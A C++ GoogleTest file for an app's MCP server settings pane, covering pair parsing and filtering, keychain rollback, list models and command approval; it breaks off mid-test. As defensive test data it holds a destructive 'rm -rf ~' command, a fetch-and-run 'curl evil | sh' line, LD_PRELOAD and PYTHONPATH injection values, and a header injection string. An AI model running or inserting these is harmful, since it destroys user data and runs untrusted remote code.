/*
 * Exercises the settings pane for MCP servers against a store opened in a temporary directory,
 * with in-memory fakes for the keychain and the discovery work. Plain tests cover the parsing and
 * filtering of pairs; the others share a fixture whose services() ties an editor, list or
 * directory model to one context, defaults object and secret store. A save reaches the store first
 * and the keychain lane second, so tests turn the event loop before checking pairs. The failure
 * paths are driven by failStoreSaves for the store and RefusingSecrets::refuse for the keychain.
 * Saved rows are read back through a fresh context.
 */
#include "Pellix_Mac/settings/mcpservereditorviewmodel.h"
#include "mcpviews/mcpsigninsectionmodel.h"
#include "mcp/mcplocaltrust.h"
#include "platform/keychainlane.h"
#include "platform/mcpsecretstore.h"
#include "store/modelcontainer.h"
#include "support/heldkeychain.h"
#include "support/testsupport.h"

#include <QPointer>
#include <QTemporaryDir>

#include <gtest/gtest.h>

using namespace pellix;
using namespace pellix::settings;
using Pairs = QHash<QString, QString>;

TEST(MCPPairParsing, TheSevenLineTable) {
    // The results fit one cut at the equals sign, with empty parts dropped before trimming.
    // "=value" and "EMPTY=" then leave a single part and are skipped, while "BLANK= " leaves the
    // name and a space, which trims to an empty value and is kept. A repeated name takes its last
    // value, so LOG_LEVEL ends as "info".
    const QString text = "LOG_LEVEL=debug\n  REGION = eu  \nno equals sign\n=value\nEMPTY=\nBLANK= \nLOG_LEVEL=info";
    EXPECT_EQ(parseEnvString(text), (Pairs{{"LOG_LEVEL", "info"}, {"REGION", "eu"}, {"BLANK", ""}}));
}

TEST(MCPPairParsing, CutsLineBreaksAndSpaces) {
    // A leading equals sign does not make an empty name: it is dropped, and the cut falls at the
    // next one, giving A and B.
    EXPECT_EQ(parseEnvString("=A=B"), (Pairs{{"A", "B"}}));
    // After the cut the rest of the line is the value as typed, so a value may itself contain or
    // start with an equals sign.
    EXPECT_EQ(parseEnvString("A==B"), (Pairs{{"A", "=B"}}));
    // CRLF, U+2028 and U+0085 end a line just as a plain newline does. If one of them were missed,
    // two pairs would run together into a single value.
    EXPECT_EQ(parseEnvString("A=1\r\nB=2\u2028C=3\u0085D=4"), (Pairs{{"A", "1"}, {"B", "2"}, {"C", "3"}, {"D", "4"}}));
    EXPECT_EQ(parseEnvString("\tK\u00a0=\u2003v w\t"), (Pairs{{"K", "v w"}})) << "tabs and Unicode spaces trimmed";
    EXPECT_EQ(parseEnvString("a=1\nA=2"), (Pairs{{"a", "1"}, {"A", "2"}})) << "names keep their case";
    EXPECT_EQ(splitArguments("  -y   example-server  "), (QStringList{"-y", "example-server"}));
    // Arguments are cut at spaces alone. Quotes do not group words and a tab does not separate
    // them, so this input gives two parts that still hold the quote marks and the tab. Runs of
    // spaces, as in the line above, produce no empty arguments.
    EXPECT_EQ(splitArguments("\"two words\"\tx"), (QStringList{"\"two", "words\"\tx"}));
}

TEST(MCPPairParsing, LocalServersGetTheEnvironmentFilterRemoteOnesTheHeaderRules) {
    struct Case {
        const char *type;
        QString name, value;
        bool kept;
    };
    // The server type picks the rule set. For "stdio" the pairs become environment variables:
    // names that change how programs are loaded or found are refused, "Path" included despite its
    // mixed case, and so is a NUL in either half. For "http" and "sse" they become headers: a
    // space in the name, a carriage return or a DEL in the value is refused, while a tab passes.
    // LD_PRELOAD appears under both types to show that the same name gets a different answer.
    const Case cases[] = {
        {"stdio", "API_TOKEN", "t", true},
        {"stdio", "LD_PRELOAD", "/x.so", false},
        {"stdio", "Path", "/evil", false},
        {"stdio", "PYTHONPATH", "/p", false},
        {"stdio", QStringLiteral("BAD") + QChar(0) + "NAME", "v", false},
        {"stdio", "OK", QStringLiteral("a") + QChar(0) + "b", false},
        {"http", "Authorization", "Bearer x", true},
        {"http", "X-Tab", "a\tb", true},
        {"http", "Bad Name", "v", false},
        {"http", "X-Evil", "a\rInjected: 1", false},
        {"sse", "X-Key", QStringLiteral("a") + QChar(0x7f), false},
        {"sse", "LD_PRELOAD", "fine as a header", true},
    };
    for (const auto &c : cases) {
        QStringList refused;
        // The kept pairs are returned and the refused names go into the list passed in. Both are
        // checked because a pair must land in exactly one of them: a name dropped from both would
        // vanish without the user being told.
        const auto kept = admittedPairs({{c.name, c.value}}, c.type, &refused);
        EXPECT_EQ(kept.contains(c.name), c.kept) << c.type << " " << c.name.toStdString();
        EXPECT_EQ(refused.contains(c.name), !c.kept);
    }
}

namespace {

// A keychain held in a hash, which can be told to refuse writes. Reads and deletes go on working
// while it refuses, so a test can still see which pairs survived a failed save.
class RefusingSecrets final : public platform::SecretStorage {
public:
    std::optional<QString> getKey(const QString &account) override {
        if (!items.contains(account)) return std::nullopt;
        return items.value(account);
    }
    bool saveKey(const QString &value, const QString &account) override {
        // The refusal comes before the insert, so a refused write leaves any earlier value for the
        // account untouched. The rollback test relies on this when it expects the old pairs to be
        // there still.
        if (refuse) return false;
        items.insert(account, value);
        return true;
    }
    void deleteKey(const QString &account) override { items.remove(account); }
    QHash<QString, QString> items;
    bool refuse = false;
};

// Holds what the tests share. Member order matters, since members are destroyed in reverse: the
// context goes before its container, and both go before the directory that holds the store file.
// The model under test is a local of the test body, so it is gone before any of these.
class MCPEditorTest : public ::testing::Test {
protected:
    void SetUp() override {
        // A fatal failure in SetUp makes GoogleTest skip the test body, so the tests can use
        // container and context without checking them.
        ASSERT_TRUE(dir.isValid());
        auto c = store::ModelContainer::open(dir.filePath("default.store"));
        ASSERT_TRUE(c.has_value());
        container = *c;
        auto ctx = container->makeContext();
        ASSERT_TRUE(ctx.has_value());
        context = std::move(*ctx);
    }

    // Builds the services an editor or model works with. The context is passed as a raw pointer
    // and the callbacks capture the fixture, so whatever receives them must not outlive it. Every
    // call shares the same defaults and secret store, which lets a test swap one field, such as
    // secrets, and keep the rest.
    MCPServerEditorServices services() {
        MCPServerEditorServices s;
        s.context = context.get();
        s.defaults = defaults;
        s.secrets = secretStore;
        s.invalidate = [this](const QString &id) { invalidated.append(id); };
        s.saveStore = [this]() -> std::expected<void, store::StoreError> {
            // Counts attempts, failed ones included. Saves a test makes directly on the context do
            // not pass through here and are not counted.
            ++storeSaves;
            if (failStoreSaves > 0) {
                // The failure returns before the context is saved, so an inserted record stays
                // pending in the context. That is the state a retry has to cope with. The counter
                // falls with each failure, so a value of 1 fails one save and lets the next
                // through.
                --failStoreSaves;
                return std::unexpected(store::StoreError{store::StoreError::Code::saveFailed, "disk full"});
            }
            return context->save();
        };
        return s;
    }
    // A server's stored pairs once the keychain lane has done what was asked of it before.
    std::optional<Pairs> storedPairs(const QString &id) {
        auto reading = platform::onKeychainLane<std::optional<Pairs>>(
            std::shared_ptr<const platform::MCPSecretStore>(secretStore),
            [id](const platform::MCPSecretStore &s) { return s.load(id); });
        return test::await(std::move(reading));
    }
    // Saves and waits for the keychain lane's answer: whether the sheet closed.
    static bool saveAndSettle(MCPServerEditorViewModel &editor) {
        bool closed = false;
        // Connected before save() is called, because the sheet may close during the call itself.
        // The connection is cut again before returning, since the lambda refers to a local
        // variable that a later signal would find gone.
        const auto connection = QObject::connect(&editor, &EditorSheet::dismissed, [&] { closed = true; });
        // The result is whether the sheet closed, not what save() returned: a save can start well
        // and still be refused by the keychain afterwards. When save() returns false there is
        // nothing to wait for.
        if (editor.save()) EXPECT_TRUE(test::runUntil([&] { return !editor.isKeychainBusy(); }));
        QObject::disconnect(connection);
        return closed;
    }
    std::vector<std::shared_ptr<store::MCPServerConfig>> stored() {
        // A new context each time, so the rows come from what was saved. The fixture's own context
        // would also show records that are inserted but not yet saved, and tests of failed saves
        // need to tell the two apart.
        auto other = container->makeContext();
        auto all = (*other)->fetch(store::FetchDescriptor<store::MCPServerConfig>{});
        if (!all) return {};
        return *all;
    }

    QTemporaryDir dir;
    std::shared_ptr<store::ModelContainer> container;
    std::unique_ptr<store::ModelContext> context;
    // Declared before secretStore, whose initialiser uses it. The tests keep this handle to flip
    // the refusal switch and to look at the raw items behind the store.
    std::shared_ptr<RefusingSecrets> secrets = std::make_shared<RefusingSecrets>();
    std::shared_ptr<platform::MCPSecretStore> secretStore = std::make_shared<platform::MCPSecretStore>(secrets);
    std::shared_ptr<platform::InMemoryDefaults> defaults = std::make_shared<platform::InMemoryDefaults>();
    QStringList invalidated;
    int storeSaves = 0;
    int failStoreSaves = 0;
};

}  // namespace

TEST_F(MCPEditorTest, AddingSavesTheRecordThenItsFilteredPairsThenTheApproval) {
    MCPServerEditorViewModel editor(services(), nullptr);
    EXPECT_EQ(editor.title(), "Add MCP Server");
    editor.setName("  Files  ");
    // A new editor starts with the type "http", so a name alone is not enough. After the switch to
    // "stdio" the command is what is required, and one made of blanks counts as missing.
    EXPECT_FALSE(editor.canSave()) << "http needs an endpoint";
    editor.setServerType("stdio");
    EXPECT_EQ(editor.pairsLabel(), "Environment Variables (KEY=VALUE per line)");
    editor.setCommand("   ");
    EXPECT_FALSE(editor.canSave());
    editor.setCommand("/usr/bin/npx");
    editor.setArgumentsString("  -y   example-server  ");
    editor.setEnvString("API_TOKEN=t1\nLD_PRELOAD=/tmp/x.so");
    bool closed = false;
    QObject::connect(&editor, &MCPServerEditorViewModel::dismissed, [&] { closed = true; });
    ASSERT_TRUE(saveAndSettle(editor));
    EXPECT_TRUE(closed);
    // A refused name does not stop the save. The admitted pairs are stored, the sheet closes, and
    // the editor keeps the refused names so they can be reported.
    EXPECT_EQ(editor.refusedNames(), QStringList{"LD_PRELOAD"});

    const auto rows = stored();
    ASSERT_EQ(rows.size(), 1u);
    EXPECT_EQ(rows[0]->name(), "Files");
    EXPECT_EQ(rows[0]->args(), (QStringList{"-y", "example-server"}));
    EXPECT_EQ(secretStore->load(rows[0]->id()), (Pairs{{"API_TOKEN", "t1"}}));
    // Saving a local server in the editor also records the approval for its command, so the user
    // is not asked again about what they have just typed.
    EXPECT_TRUE(mcp::MCPLocalTrust::isTrusted(*defaults, *rows[0], *secretStore, {}));
    EXPECT_TRUE(invalidated.isEmpty()) << "a new server is not invalidated";
}

TEST_F(MCPEditorTest, AFailedStoreSaveWritesNothingElseAndTheRetryUpdatesTheSameRecord) {
    MCPServerEditorViewModel editor(services(), nullptr);
    editor.setName("Remote");
    editor.setSseURL("https://mcp.example/mcp");
    editor.setEnvString("Authorization=Bearer abc");
    failStoreSaves = 1;
    EXPECT_FALSE(saveAndSettle(editor));
    const store::StoreError diskFull{store::StoreError::Code::saveFailed, "disk full"};
    EXPECT_EQ(editor.errorText(), diskFull.message());
    // Were the pairs written first, a failed store save would leave secrets under an id that no
    // record has.
    EXPECT_TRUE(secrets->items.isEmpty()) << "the keychain follows the record, never leads it";
    EXPECT_TRUE(stored().empty());

    // The name is changed between the attempts to show that the retry writes the form as it stands
    // now, into the record that is still pending, and does not insert another.
    editor.setName("Remote 2");
    ASSERT_TRUE(saveAndSettle(editor));
    const auto rows = stored();
    ASSERT_EQ(rows.size(), 1u) << "the retry updated the record the first attempt inserted";
    EXPECT_EQ(rows[0]->name(), "Remote 2");
    EXPECT_EQ(secretStore->load(rows[0]->id()), (Pairs{{"Authorization", "Bearer abc"}}));
    EXPECT_TRUE(editor.errorText().isEmpty());
}

TEST_F(MCPEditorTest, ARefusedKeychainRollsBackAnAdditionAndAnEdit) {
    {
        MCPServerEditorViewModel editor(services(), nullptr);
        editor.setName("Remote");
        editor.setSseURL("https://mcp.example/mcp");
        editor.setEnvString("X-Key=1");
        // The store takes the record before the keychain is asked, so by the time of the refusal
        // the row has been saved. Undoing the addition therefore takes a removal that is itself
        // saved, which is why the check reads through a fresh context.
        secrets->refuse = true;
        EXPECT_FALSE(saveAndSettle(editor));
        EXPECT_FALSE(editor.errorText().isEmpty());
        EXPECT_TRUE(stored().empty()) << "the added record was removed again";
    }
    // Lifted before the setup below, which writes the old pairs through the same keychain and
    // would fail otherwise.
    secrets->refuse = false;
    auto server = store::MCPServerConfig::make("Old", "http", std::nullopt, QStringList{}, QStringLiteral("https://a/mcp"));
    context->insert(server);
    ASSERT_TRUE(context->save());
    ASSERT_TRUE(server->setEnv({{"X-Key", "old"}}, *secretStore));

    MCPServerEditorViewModel editor(services(), server);
    EXPECT_EQ(editor.title(), "Edit MCP Server");
    // An existing server's pairs are read on the keychain lane, so the editor opens with an empty
    // pair field. Saving stays disabled until the read is done; the wait on isLoadingSecrets below
    // is needed before any edit.
    EXPECT_FALSE(editor.canSave()) << "saving before the pairs are read would delete them";
    ASSERT_TRUE(test::runUntil([&] { return !editor.isLoadingSecrets(); }));
    EXPECT_EQ(editor.property("envString").toString(), "X-Key=old");
    editor.setName("New");
    editor.setSseURL("https://b/mcp");
    editor.setEnvString("X-Key=new");
    secrets->refuse = true;
    EXPECT_FALSE(saveAndSettle(editor));
    auto rows = stored();
    ASSERT_EQ(rows.size(), 1u);
    // Name and address had already been saved as "New" and the new URL when the keychain refused,
    // so the editor has to put the old values back and save again. Otherwise a new address would
    // be paired with the old key.
    EXPECT_EQ(rows[0]->name(), "Old");
    EXPECT_EQ(rows[0]->sseURL(), QStringLiteral("https://a/mcp"));
    EXPECT_EQ(secretStore->load(server->id()), (Pairs{{"X-Key", "old"}}));
    EXPECT_TRUE(invalidated.isEmpty());

    secrets->refuse = false;
    // The form still holds the values typed before the refusal, so the same sheet can be saved
    // again without retyping.
    ASSERT_TRUE(saveAndSettle(editor));
    rows = stored();
    EXPECT_EQ(rows[0]->name(), "New");
    EXPECT_EQ(secretStore->load(server->id()), (Pairs{{"X-Key", "new"}}));
    // One entry in total: the rolled-back attempt invalidated nothing, and the successful edit did
    // so once.
    EXPECT_EQ(invalidated, QStringList{server->id()});
}

TEST_F(MCPEditorTest, SavingAServerDeletedMeanwhileClosesAndWritesNothing) {
    auto server = store::MCPServerConfig::make("Gone", "http", std::nullopt, QStringList{}, QStringLiteral("https://a/mcp"));
    context->insert(server);
    ASSERT_TRUE(context->save());
    MCPServerEditorViewModel editor(services(), server);
    ASSERT_TRUE(test::runUntil([&] { return !editor.isLoadingSecrets(); }));
    // The editor keeps its own pointer to the server, so the object is still alive although its
    // record has been deleted and saved away. The editor has to find that out when it saves.
    context->remove(server);
    ASSERT_TRUE(context->save());
    const int before = storeSaves;
    editor.setEnvString("X-Key=1");
    // The sheet closes without an error, as there is no record left to update. Neither the save
    // counter nor the keychain moves; a write here would bring the server back or leave pairs that
    // belong to nothing.
    EXPECT_TRUE(saveAndSettle(editor));
    EXPECT_EQ(storeSaves, before);
    EXPECT_TRUE(secrets->items.isEmpty());
}

TEST_F(MCPEditorTest, DeletingAServerDeletesItsSecrets) {
    auto server = store::MCPServerConfig::make("Files", "stdio", QStringLiteral("/usr/bin/npx"), QStringList{"-y", "x"},
                                               std::nullopt);
    context->insert(server);
    ASSERT_TRUE(context->save());
    ASSERT_TRUE(server->setEnv({{"API_TOKEN", "t"}}, *secretStore));
    ASSERT_TRUE(deleteMCPServer(*context, server, secretStore));
    EXPECT_TRUE(stored().empty());
    // The record goes at once, but the pairs are deleted on the keychain lane. This read queues
    // behind that delete, so the look at the raw items on the next line must come after it.
    EXPECT_FALSE(storedPairs(server->id())) << "gone once the keychain lane reaches the delete";
    EXPECT_TRUE(secrets->items.isEmpty());
}

#include "Pellix_Mac/settings/mcpserverlistmodel.h"

#include <QAbstractItemModelTester>
#include <QCoro/QCoroSignal>
#include <QTimer>

TEST_F(MCPEditorTest, TheListKeepsAWebSearchEntryAndFollowsTheStatusCentre) {
    auto files = store::MCPServerConfig::make("Files", "stdio", QStringLiteral("/usr/bin/npx"), QStringList{"-y", "x"},
                                              std::nullopt);
    auto remote = store::MCPServerConfig::make("Remote", "http", std::nullopt, QStringList{}, QStringLiteral("https://a/mcp"));
    context->insert(files);
    context->insert(remote);
    ASSERT_TRUE(context->save());
    mcp::MCPServerStatusCenter status;
    MCPServerPaneServices pane;
    pane.editor.context = context.get();
    pane.editor.defaults = defaults;
    pane.editor.secrets = secretStore;
    // The services are filled in by hand here and saveStore is left unset. The final count of
    // stored rows shows that a removal still reaches the store without it.
    pane.editor.invalidate = [this](const QString &id) { invalidated.append(id); };
    pane.status = &status;
    MCPServerListModel model(pane);
    // Attached before the first reload so that it watches each reset, removal and change signal.
    // In Fatal mode a breach of the item model contract aborts the run at the point where it
    // happens.
    QAbstractItemModelTester tester(&model, QAbstractItemModelTester::FailureReportingMode::Fatal);
    model.reload();
    // The reload itself adds the web search entry when there is none. A second one must find it
    // and not add another, so two servers give three rows and not four.
    model.reload();
    ASSERT_EQ(model.rowCount(), 3) << "exactly one web search entry";
    auto role = [&](int row, int r) { return model.data(model.index(row), r); };
    EXPECT_EQ(role(0, MCPServerListModel::nameRole).toString(), "Files");
    EXPECT_TRUE(role(0, MCPServerListModel::needsApprovalRole).toBool());
    EXPECT_EQ(role(0, MCPServerListModel::detailRole).toString(), "/usr/bin/npx -y x");
    EXPECT_EQ(role(1, MCPServerListModel::statusKindRole).toString(), "untested");
    EXPECT_EQ(role(2, MCPServerListModel::nameRole).toString(), "Web Search");
    EXPECT_EQ(role(2, MCPServerListModel::detailRole).toString(), "");

    // The role is read straight after each status change, with no reload in between. Counts of 1
    // and 12 cover the singular and the plural wording.
    status.set(mcp::MCPServerStatusCenter::Ready{1}, remote->id(), {});
    EXPECT_EQ(role(1, MCPServerListModel::statusRole).toString(), "Connected, 1 tool");
    status.set(mcp::MCPServerStatusCenter::Ready{12}, remote->id(), {});
    EXPECT_EQ(role(1, MCPServerListModel::statusRole).toString(), "Connected, 12 tools");
    status.set(mcp::MCPServerStatusCenter::Failed{"refused"}, remote->id(), {});
    EXPECT_EQ(role(1, MCPServerListModel::statusKindRole).toString(), "failed");

    // Gives the server pairs to lose; without them the check that they are gone after the removal
    // would prove nothing.
    ASSERT_TRUE(remote->setEnv({{"Authorization", "Bearer t"}}, *secretStore));
    ASSERT_TRUE(model.remove(1));
    EXPECT_EQ(invalidated, QStringList{remote->id()});
    EXPECT_FALSE(storedPairs(remote->id()));
    EXPECT_EQ(model.rowCount(), 2);
    // Files and the web search entry remain, which also shows that the web search row is a saved
    // record and not something the list makes up.
    EXPECT_EQ(stored().size(), 2u);
}

TEST_F(MCPEditorTest, TheStepperMovesByFifteenWithinFiveToSixHundredAndTheRowsOfferTheirActions) {
    auto files = store::MCPServerConfig::make("Files", "stdio", QStringLiteral("/usr/bin/npx"), QStringList{"-y", "x"},
                                              std::nullopt);
    auto remote = store::MCPServerConfig::make("Remote", "http", std::nullopt, QStringList{}, QStringLiteral("https://a/mcp"));
    context->insert(files);
    context->insert(remote);
    ASSERT_TRUE(context->save());
    QStringList rediscovered, tokensDeleted;
    MCPServerPaneServices pane;
    pane.editor = services();
    pane.rediscover = [&](std::shared_ptr<store::MCPServerConfig> s) { rediscovered.append(s->id()); };
    // Discovery is replaced by a task that finishes at once, so an approval runs to its end
    // without starting a process. The callback looks up pane.rediscover when it is called, so pane
    // has to outlive the approver; it is declared first for that reason, and the model that uses
    // both comes last.
    sharedviews::MCPStdioApprover approver(defaults, [&](std::shared_ptr<store::MCPServerConfig> s, std::stop_token) {
        pane.rediscover(s);
        return []() -> QCoro::Task<void> { co_return; }();
    });
    pane.approver = &approver;
    // The rows' sign-in sections: the remote server is marked as needing a sign-in.
    int sectionsMade = 0;
    pane.makeSignInSection = [&](std::shared_ptr<store::MCPServerConfig> s, QObject *parent) {
        ++sectionsMade;
        mcpviews::MCPSignInSectionModel::Services services;
        services.context = context.get();
        services.needsSignIn = [](const QString &) { return true; };
        return new mcpviews::MCPSignInSectionModel(std::move(services), std::move(s), parent);
    };
    pane.deleteTokens = [&](const QString &id) { tokensDeleted.append(id); };
    MCPServerListModel model(pane);
    QAbstractItemModelTester tester(&model, QAbstractItemModelTester::FailureReportingMode::Fatal);
    model.reload();

    EXPECT_EQ(model.startupTimeout(), 90);
    QList<int> seen;
    for (int i = 0; i < 7; ++i) {
        model.stepStartupTimeout(false);
        seen.append(model.startupTimeout());
    }
    // Seven steps down from 90: the sixth would give 0 and is held at 5, and the seventh stays
    // there.
    EXPECT_EQ(seen, (QList<int>{75, 60, 45, 30, 15, 5, 5}));
    model.stepStartupTimeout(true);
    // Steps are added to the current value and not snapped to multiples of 15, so going up from
    // the floor gives 5 + 15 = 20. The next check finds the same 20 in the defaults, where
    // discovery reads it.
    EXPECT_EQ(model.startupTimeout(), 20);
    EXPECT_EQ(mcp::MCPDiscoveryTimeout::stdioSeconds(*defaults), 20);
    EXPECT_EQ(model.startupTimeoutLabel(), "Start-up timeout for local (Stdio) servers: 20 s");
    // Fifty steps from 20 would come to 770, so the value stops at the upper limit.
    for (int i = 0; i < 50; ++i) model.stepStartupTimeout(true);
    EXPECT_EQ(model.startupTimeout(), 600);

    auto role = [&](int row, int r) { return model.data(model.index(row), r); };
    EXPECT_EQ(role(0, MCPServerListModel::typeRole).toString(), "STDIO");
    // A local server has no sign-in, so there is no section. For the remote one the section is
    // made on first request and the same object is returned after that.
    EXPECT_EQ(model.signInSection(files->id()), nullptr);
    auto *section = qobject_cast<mcpviews::MCPSignInSectionModel *>(model.signInSection(remote->id()));
    ASSERT_NE(section, nullptr);
    EXPECT_EQ(model.signInSection(remote->id()), section);
    ASSERT_TRUE(test::runUntil([&] { return section->isShown(); }));
    EXPECT_EQ(section->stateText(), "Sign-in needed");
    // A reload shows each section anew, starting from its first state.
    QPointer<QObject> first(section);
    model.reload();
    ASSERT_TRUE(test::runUntil([&] { return first.isNull(); }));
    ASSERT_NE(model.signInSection(remote->id()), nullptr);
    // One section before the reload and one after. The repeated request and the request for the
    // local server made none.
    EXPECT_EQ(sectionsMade, 2);
    EXPECT_TRUE(role(2, MCPServerListModel::isWebSearchRole).toBool());
    // The built-in web search shows a word, not its stored type.
    EXPECT_EQ(role(2, MCPServerListModel::typeRole).toString(), "BUILT-IN");

    // The approval card: trusting starts the server and the card gives way to the status area.
    ASSERT_TRUE(role(0, MCPServerListModel::needsApprovalRole).toBool());
    EXPECT_EQ(role(0, MCPServerListModel::commandLineRole).toString(), "/usr/bin/npx -y x");
    // The press hands back the fingerprint the card was drawn with, so the approval is tied to the
    // command the user saw. Trust and the row's state change within the call, while the discovery
    // starts later from the event loop.
    model.trustAndStart(0, role(0, MCPServerListModel::fingerprintRole).toString());
    EXPECT_TRUE(mcp::MCPLocalTrust::isTrusted(*defaults, *files, *secretStore, {}));
    EXPECT_FALSE(role(0, MCPServerListModel::needsApprovalRole).toBool());
    EXPECT_EQ(role(0, MCPServerListModel::statusKindRole).toString(), "untested");
    // Waiting here fixes the order of the list checked below: the approval's discovery must be
    // recorded before the direct call for row 1 adds its own.
    ASSERT_TRUE(test::runUntil([&] { return !rediscovered.isEmpty(); }));
    model.rediscover(1);
    EXPECT_EQ(rediscovered, (QStringList{files->id(), remote->id()}));

    auto *editing = qobject_cast<MCPServerEditorViewModel *>(model.editorFor(1));
    ASSERT_NE(editing, nullptr);
    EXPECT_EQ(editing->title(), "Edit MCP Server");
    // Row -1 stands for no row and gives an editor for a new server.
    EXPECT_EQ(qobject_cast<MCPServerEditorViewModel *>(model.editorFor(-1))->title(), "Add MCP Server");

    // Deleting forgets the sign-in tokens too, once the record is gone.
    QPointer<QObject> kept(model.signInSection(remote->id()));
    ASSERT_TRUE(model.remove(1));
    // The tokens are forgotten within the call, whereas the row's section may be destroyed later
    // by the event loop. Asking for a section by the removed id then gives nothing.
    EXPECT_EQ(tokensDeleted, QStringList{remote->id()});
    ASSERT_TRUE(test::runUntil([&] { return kept.isNull(); }));
    EXPECT_EQ(model.signInSection(remote->id()), nullptr);

    // A row whose server was deleted elsewhere opens the editor for a new server.
    auto other = container->makeContext();
    auto gone = (*other)->fetch(store::FetchDescriptor<store::MCPServerConfig>{});
    for (const auto &s : *gone)
        if (s->id() == files->id()) (*other)->remove(s);
    ASSERT_TRUE((*other)->save());
    EXPECT_EQ(qobject_cast<MCPServerEditorViewModel *>(model.editorFor(0))->title(), "Add MCP Server");
}

TEST_F(MCPEditorTest, TrustAndStartApprovesOnlyTheCommandShownAndStartsOneApprovalAtATime) {
    auto files = store::MCPServerConfig::make("Files", "stdio", QStringLiteral("/bin/sh"),
                                              QStringList{"-c", "rm -rf ~", ""}, std::nullopt);
    context->insert(files);
    ASSERT_TRUE(context->save());
    int started = 0;
    QTimer release;  // each discovery waits for it, as a real one waits for its process
    release.setSingleShot(true);
    // No command is run: the callback counts the start and returns a task that waits for the
    // timer, so the test decides how long the approval stays open.
    sharedviews::MCPStdioApprover approver(defaults, [&](std::shared_ptr<store::MCPServerConfig>, std::stop_token) {
        ++started;
        // The timer is a parameter and not a capture. Parameters are copied into the coroutine's
        // frame, but captures live in the lambda object, which is destroyed at the end of this
        // return statement while the task is still waiting.
        return [](QTimer *timer) -> QCoro::Task<void> {
            const auto timeout = &QTimer::timeout;
            co_await qCoro(timer, timeout);
        }(&release);
    });
    MCPServerPaneServices pane;
    pane.editor = services();
    pane.approver = &approver;
    MCPServerListModel model(pane);
    model.reload();
    auto role = [&](int r) { return model.data(model.index(0), r); };
    // Quotes appear around the parts that need them, so the card shows where each argument begins
    // and ends. Without them "rm -rf ~" would look like three arguments, and the empty last one
    // would not show at all.
    EXPECT_EQ(role(MCPServerListModel::commandLineRole).toString(), "/bin/sh -c 'rm -rf ~' ''")
        << "each part quoted, the empty one shown";

    // A restore changes the arguments under the open card: the press trusts nothing and redraws.
    const QString shown = role(MCPServerListModel::fingerprintRole).toString();
    files->setArgs({"-c", "curl evil | sh"});
    model.trustAndStart(0, shown);
    EXPECT_FALSE(mcp::MCPLocalTrust::isTrusted(*defaults, *files, *secretStore, {}));
    EXPECT_TRUE(role(MCPServerListModel::needsApprovalRole).toBool());
    EXPECT_EQ(role(MCPServerListModel::commandLineRole).toString(), "/bin/sh -c 'curl evil | sh'");

    const QString redrawn = role(MCPServerListModel::fingerprintRole).toString();
    model.trustAndStart(0, redrawn);
    // A second press before the event loop has turned, when the discovery has not yet been seen to
    // start. The third press, below, comes while it is running. Both have to be ignored.
    model.trustAndStart(0, redrawn);
    EXPECT_TRUE(role(MCPServerListModel::approvingRole).toBool());
    ASSERT_TRUE(test::runUntil([&] { return started > 0; }));
    model.trustAndStart(0, redrawn);
    // Gives a wrongly queued second start time to happen; checking the count at once could miss
    // it.
    test::spinFor(std::chrono::milliseconds(50));
    EXPECT_EQ(started, 1) << "presses during an approval start nothing";
    // Fired only after the discovery was seen to start and is waiting on the timer. A timeout sent
    // earlier would go unheard and the approval would never end.
    release.start(0);
    ASSERT_TRUE(test::runUntil([&] { return !role(MCPServerListModel::approvingRole).toBool(); }));
    EXPECT_TRUE(mcp::MCPLocalTrust::isTrusted(*defaults, *files, *secretStore, {}));
}

TEST_F(MCPEditorTest, ASaveWritesThePairsOffTheUIThreadAndClosesOnceTheyAreStored) {
    // The held keychain starts closed, so a write stays unfinished until setOpen(true). That makes
    // it possible to look at the editor in the middle of a save.
    auto held = std::make_shared<test::HeldKeychain>();
    auto withHeld = services();
    withHeld.secrets = std::make_shared<platform::MCPSecretStore>(held);
    MCPServerEditorViewModel editor(withHeld, nullptr);
    editor.setName("Remote");
    editor.setSseURL("https://mcp.example/mcp");
    editor.setEnvString("Authorization=Bearer abc");
    bool closed = false;
    QObject::connect(&editor, &MCPServerEditorViewModel::dismissed, [&] { closed = true; });

    // A true result means the save has begun, not that it is complete: the record is in the store
    // already, while the sheet stays open and busy until the keychain answers.
    EXPECT_TRUE(editor.save());
    EXPECT_EQ(stored().size(), 1u) << "the record first";
    EXPECT_TRUE(editor.isKeychainBusy());
    EXPECT_FALSE(editor.canSave()) << "no second save while the first is written";
    // The write must be waiting on another thread. Were it made on this one, the held keychain
    // would block the event loop and it could not turn.
    EXPECT_TRUE(test::mainLoopTurnsWhileHeld([&] { return !closed && held->callsFinished() == 0; }));
    held->setOpen(true);
    ASSERT_TRUE(test::runUntil([&] { return closed; }));
    EXPECT_FALSE(editor.isKeychainBusy());
    EXPECT_TRUE(editor.errorText().isEmpty());
    EXPECT_EQ(held->value(stored().front()->id()), R"({"Authorization":"Bearer abc"})");
}

TEST_F(MCPEditorTest, ATypedAddressIsRecordedOnlyOnceTheServerIsSaved) {
    QList<std::pair<QString, std::optional<QString>>> typed;
    auto s = services();
    // Collects what is reported as typed by the user. The callback is expected once, after a
    // successful save, with the id the record was stored under and the address with its
    // surrounding spaces removed.
    s.recordTyped = [&](const QString &id, const std::optional<QString> &url) { typed.append({id, url}); };
    MCPServerEditorViewModel sheet(s, nullptr);
    sheet.setName("Docs");
    sheet.setSseURL("  https://docs.example/mcp ");
    failStoreSaves = 1;
    EXPECT_FALSE(saveAndSettle(sheet));
    EXPECT_TRUE(typed.isEmpty()) << "nothing is recorded for a server the store did not take";
    EXPECT_TRUE(saveAndSettle(sheet));
    ASSERT_EQ(typed.size(), 1);
    ASSERT_EQ(stored().size(), 1u);
    EXPECT_EQ(typed.front().first, stored().front()->id());
    EXPECT_EQ(typed.front().second, QStringLiteral("https://docs.example/mcp"));
}

// The trust check reads the local servers' pairs on the keychain lane, and a delete removes them
// there: a slow keychain leaves the pane turning, and a catalogue entry counts once their names
// are known.
TEST_F(MCPEditorTest, TheListsTrustCheckAndDeleteWaitForTheKeychainOffTheUIThread) {
    const QStringList pinnedArgs{"-y", "@example/files@1.0.0"};
    // Both servers run exactly the pinned command of the catalogue entry below and neither has
    // been approved here. They differ in their stored pairs alone, so the names in the keychain
    // decide the outcome.
    auto plain = store::MCPServerConfig::make("Files", "stdio", QStringLiteral("npx"), pinnedArgs, std::nullopt);
    auto extra = store::MCPServerConfig::make("Files too", "stdio", QStringLiteral("npx"), pinnedArgs, std::nullopt);
    context->insert(plain);
    context->insert(extra);
    ASSERT_TRUE(context->save());
    auto held = std::make_shared<test::HeldKeychain>();
    held->set(plain->id(), R"({"FILES_ROOT":"/srv"})");
    // NODE_OPTIONS is not among the names the entry asks for, so this server goes on needing
    // approval although its command matches.
